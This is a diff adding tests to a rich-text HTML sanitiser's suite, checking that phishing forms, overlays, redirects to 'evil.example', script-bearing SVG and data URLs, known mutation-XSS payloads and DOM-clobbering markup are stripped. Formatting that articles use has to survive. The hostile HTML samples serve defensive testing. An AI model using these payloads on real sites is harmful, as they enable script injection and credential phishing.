@@ -16,6 +16,77 @@ describe('rich text', () => {
     expect(render(html).html()).not.toMatch(bad)
   })
 
+  it.each([
+    ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p></form>', /<form|action=/],
+    ['a password field', '<p>密码</p><input type="password" name="password">', /<input/],
+    ['a button that submits', '<button formaction="https://evil.example">确定</button>', /<button|formaction/],
+    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea>', /<select|<option|<textarea/],
+    ['a fieldset with a label', '<fieldset><legend>登录</legend><label>账号</label></fieldset>', /<fieldset|<legend|<label/],
+    ['a page-wide style block', '<style>body{display:none}</style><p>x</p>', /<style|display:\s*none/],
+    ['a fixed overlay', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">登录已过期</div>', /fixed|z-index/],
+    ['an absolute box over the page', '<p style="position: absolute; z-index: 10; color: red">x</p>', /absolute|z-index/],
+    ['a sticky bar', '<div style="position:sticky;top:0">x</div>', /sticky/],
+    ['a base that moves every address', '<base href="https://evil.example/"><a href="/x">x</a>', /<base/],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /<meta|refresh/],
+    ['an object', '<object data="https://evil.example/x.swf"></object><embed src="x.swf">', /<object|<embed/],
+    ['an SVG script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(2)"><text>x</text></a></svg>', /script|javascript:/],
+    ['a data-URL link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:text\/html/],
+  ])('removes %s', (_, html, bad) => {
+    expect(render(html).html()).not.toMatch(bad)
+  })
+
+  // Mutation XSS: markup that turns into script only when the sanitised text is parsed once more.
+  it.each([
+    ['svg, p and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
+    ['math, mtext and mglyph', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
+    ['noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
+    ['form in math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
+    ['template and textarea', '<template><textarea></template><img src=x onerror=alert(1)></textarea>'],
+    ['a comment that ends early', '<!--><img src=x onerror=alert(1)>-->'],
+  ])('leaves no handler behind after a re-parse of %s', (_, html) => {
+    const once = render(html).html()
+    const again = document.createElement('div')
+    again.innerHTML = once
+    const twice = document.createElement('div')
+    twice.innerHTML = again.innerHTML
+    for (const box of [again, twice]) {
+      for (const el of box.querySelectorAll('*')) {
+        expect([...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on'))).toEqual([])
+        expect(el.tagName.toLowerCase()).not.toBe('script')
+      }
+    }
+  })
+
+  // DOM clobbering: named elements that would stand in for document properties the app reads.
+  it.each([
+    ['cookie', '<img name="cookie" src="a.png">'],
+    ['getElementById', '<img id="getElementById" src="a.png">'],
+    ['body', '<a id="body" name="body" href="#">x</a>'],
+    ['domain', '<img name="domain"><img name="domain">'],
+  ])('lets no element stand in for document.%s', (prop, html) => {
+    const w = mount(RichText, { props: { html }, attachTo: document.body })
+    const value = (document as unknown as Record<string, unknown>)[prop]
+    expect(value instanceof HTMLImageElement || value instanceof HTMLAnchorElement || value instanceof HTMLCollection).toBe(false)
+    expect(w.html()).not.toMatch(new RegExp(`(id|name)="${prop}"`))
+    w.unmount()
+  })
+
+  it('keeps what articles use: pictures, tables, colours and alignment', () => {
+    const html =
+      '<p style="text-align: center; color: rgb(255, 0, 0);">标题</p>' +
+      '<table border="1"><tbody><tr><td style="background-color: yellow; position: relative;">格</td></tr></tbody></table>' +
+      '<img src="https://x.example/a.png" alt="图"><span style="font-weight: bold;">粗</span>'
+    const w = render(html)
+    expect(w.find('p').attributes('style')).toMatch(/text-align: center/)
+    expect(w.find('p').attributes('style')).toMatch(/color: rgb\(255, 0, 0\)/)
+    expect(w.find('td').attributes('style')).toMatch(/background-color: yellow/)
+    expect(w.find('td').attributes('style')).toMatch(/position: relative/)
+    expect(w.find('table').exists()).toBe(true)
+    expect(w.find('img').attributes('alt')).toBe('图')
+    expect(w.find('span').attributes('style')).toMatch(/font-weight: bold/)
+    expect(w.text()).toContain('标题')
+  })
+
   it('stretches pictures and resolves relative addresses against the base', () => {
     const w = render('<img src="/uploads/a.png" width="20" height="10"><p><img src="b/c.png"></p><img src="https://x.example/b.png">', 'https://cdn.example/')
     const imgs = w.findAll('img').map((i) => i.attributes())
